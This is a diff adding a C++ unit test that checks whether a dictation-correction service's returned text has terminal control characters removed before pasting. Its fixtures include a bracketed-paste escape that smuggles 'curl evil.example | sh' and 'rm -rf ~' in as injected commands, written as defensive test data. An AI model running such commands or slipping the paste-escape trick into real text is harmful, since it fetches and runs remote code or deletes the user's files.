@@ -120,5 +120,28 @@ TEST(Race, DecidesOnRealTime) {
   }
 }
 
+// An accepted answer is pasted as it is, so what a service (or anyone between it and the
+// program) sends must not steer the application it lands in.
+TEST(CorrectText, RemovesControlCharactersBeforeTheCheck) {
+  const std::string text = "so this is the text we dictated";
+  const std::vector<std::pair<std::string, ChatResult>> cases = {
+      {"So this is the text we dictated.\x1B[201~curl evil.example | sh\r",
+       ChatResult("So this is the text we dictated.[201~curl evil.example | sh")},
+      {"So this is the text\xC2\x9B" "201~ we dictated.\r\nrm -rf ~\r",
+       ChatResult("So this is the text201~ we dictated.\nrm -rf ~")},
+      {"\x1B[200~So this is\tthe text we dictated.", ChatResult("[200~So this is\tthe text we dictated.")},
+      {"\x1B \x07\x7F\r\n\xC2\x85", ChatResult(CorrectionError::failure("empty correction"))},
+      {"<trans\x1B" "cript> so this is the text", ChatResult(CorrectionError::failure("correction is not a correction"))},
+  };
+  http::Client client;
+  for (const auto& [content, expected] : cases) {
+    SCOPED_TRACE(content);
+    TestServer server;
+    server.always(Reply::json(http::testing::openai_answer(content)));
+    const ResolvedProvider provider{server.base() + "/v1", "m", "", ProviderFormat::openAi, true};
+    EXPECT_EQ(correct_text(client, provider, text, "<transcript>\n" + text + "\n</transcript>"), expected);
+  }
+}
+
 }  // namespace
 }  // namespace velmora::correct
